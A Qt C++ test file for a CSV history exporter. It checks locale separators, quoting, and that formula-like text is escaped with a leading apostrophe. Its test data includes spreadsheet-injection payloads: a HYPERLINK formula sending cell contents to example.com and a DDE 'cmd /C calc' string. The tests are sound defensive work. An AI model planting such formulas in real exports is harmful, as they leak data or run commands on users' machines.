#pragma once

#include "history/HistoryCsv.h"
#include "tests/history/CsvReadBack.h"
#include "tests/history/HistoryFixture.h"
#include "tests/support/LocaleScope.h"

#include <QTest>

// The archive's CSV file read back by Python's csv module, as a user's script or spreadsheet would read it.
class TestHistoryCsv : public QObject
{
    Q_OBJECT

private slots:
    void roundTrip_data()
    {
        QTest::addColumn<QLocale>("locale");
        QTest::addColumn<QString>("separator");
        QTest::newRow("comma decimals") << QLocale(QLocale::Russian, QLocale::Russia) << ";";
        QTest::newRow("point decimals") << QLocale(QLocale::English, QLocale::UnitedStates) << ",";
    }
    void roundTrip()
    {
        QFETCH(QLocale, locale);
        QFETCH(QString, separator);
        const LocaleScope scope(locale);
        QCOMPARE(HistoryCsv::separator(), separator[0]);

        Tightening t;
        t.id = QUuid::createUuid();
        t.moment = QDateTime(QDate(2026, 12, 14), QTime(9, 30, 15, 250));
        // Every character that needs quoting, in one field.
        t.stationName = "Линия \"А\"; пост, 3\nвторой";
        t.stationHost = "bench-1";
        t.sensorSerial = "12";
        t.nominal = 50;
        t.threadDir = 1;
        t.peakValue = 31.25;
        t.peakText = inLocale("31.25", locale);
        t.loBorder = inLocale("20.5", locale);
        t.hiBorder = "40";
        t.fxBorder = "не число";
        t.fxPause = "1000";
        t.verdict = Tightening::Verdict::InBand;
        Tightening second = t;
        second.id = QUuid::createUuid();
        second.stationName = "Пост 2";
        second.edizmNm = false;
        second.peakValue = 1234567.5;
        second.verdict = Tightening::Verdict::Above;

        QTemporaryDir dir;
        const QString file = dir.filePath("archive.csv");
        HistoryCsv csv(file);
        csv.append(t);
        csv.append(second);
        csv.commit();
        QFile raw(file);
        QVERIFY(raw.open(QIODevice::ReadOnly));
        QVERIFY(raw.readAll().startsWith("\xEF\xBB\xBF"));

        const QList<QStringList> records = readCsvBack(file, separator[0]);
        QCOMPARE(records.size(), 3);
        QCOMPARE(records[0].size(), 14);
        QCOMPARE(records[0].first(), QStringLiteral("Момент"));
        QCOMPARE(records[0][7], QStringLiteral("Пиковый момент"));
        const QStringList expected{"2026-12-14 09:30:15",
                                   t.stationName,
                                   "bench-1",
                                   "12",
                                   "50",
                                   "Нм",
                                   "левая",
                                   inLocale("31.25", locale),
                                   inLocale("20.5", locale),
                                   "40",
                                   "не число",
                                   "1000",
                                   "в допуске",
                                   t.id.toString(QUuid::WithoutBraces)};
        QCOMPARE(records[1], expected);
        QCOMPARE(records[2][1], QStringLiteral("Пост 2"));
        QCOMPARE(records[2][5], QStringLiteral("кгсм"));
        // No group separator: the field is one number in the user's format.
        QCOMPARE(records[2][7], inLocale("1234567.5", locale));
        QCOMPARE(records[2][12], QStringLiteral("выше допуска"));
    }

    // A stored text a spreadsheet program would run as a formula is written as text, with the usual
    // leading apostrophe; a number stays a number, a negative one too.
    void textFieldsStayText_data()
    {
        QTest::addColumn<QString>("field");
        QTest::addColumn<QString>("stored");
        QTest::addColumn<QString>("read");
        const QString link = QStringLiteral("=HYPERLINK(\"http://example.com/?\"&A1;\"ok\")");
        QTest::newRow("a station, =") << "station" << link << "'" + link;
        QTest::newRow("a station, +") << "station"
                                      << "+7 (495) 123"
                                      << "'+7 (495) 123";
        QTest::newRow("a sensor, -") << "sensor"
                                     << "-2+3"
                                     << "'-2+3";
        QTest::newRow("a computer, @") << "host"
                                       << "@SUM(1+1)*cmd|' /C calc'!A0"
                                       << "'@SUM(1+1)*cmd|' /C calc'!A0";
        QTest::newRow("a station, tab") << "station"
                                        << "\t=1+1"
                                        << "'\t=1+1";
        QTest::newRow("a station, CR") << "station"
                                       << "\r=1+1"
                                       << "'\r=1+1";
        QTest::newRow("a threshold that is no number") << "threshold"
                                                       << "=1+1"
                                                       << "'=1+1";
        QTest::newRow("a pause that is no number") << "pause"
                                                   << "@A1"
                                                   << "'@A1";
        QTest::newRow("a negative limit") << "lo"
                                          << "-5,5"
                                          << "-5,5";
        QTest::newRow("an ordinary station") << "station"
                                             << "Линия 1, пост 2"
                                             << "Линия 1, пост 2";
    }
    void textFieldsStayText()
    {
        QFETCH(QString, field);
        QFETCH(QString, stored);
        QFETCH(QString, read);
        const LocaleScope scope(QLocale(QLocale::Russian, QLocale::Russia));
        Tightening t;
        t.id = QUuid::createUuid();
        t.moment = QDateTime(QDate(2026, 12, 14), QTime(9, 30));
        t.stationName = "Пост 1";
        t.stationHost = "bench-1";
        t.sensorSerial = "12";
        t.nominal = 50;
        t.peakValue = -31.25;
        t.loBorder = "20";
        t.hiBorder = "40";
        t.fxBorder = "5";
        t.fxPause = "1000";
        const QHash<QString, QString*> fields{{"station", &t.stationName}, {"sensor", &t.sensorSerial},
                                              {"host", &t.stationHost},    {"threshold", &t.fxBorder},
                                              {"pause", &t.fxPause},       {"lo", &t.loBorder}};
        const QHash<QString, int> columns{{"station", 1}, {"host", 2},       {"sensor", 3},
                                          {"lo", 8},      {"threshold", 10}, {"pause", 11}};
        *fields[field] = stored;

        QTemporaryDir dir;
        const QString file = dir.filePath("archive.csv");
        HistoryCsv csv(file);
        csv.append(t);
        csv.commit();
        const QList<QStringList> records = readCsvBack(file, u';');
        QCOMPARE(records.size(), 2);
        QCOMPARE(records[1][columns[field]], read);
        // The peak is a number field: negative, it is still written as the number.
        QCOMPARE(records[1][7], QStringLiteral("-31,25"));
    }
};
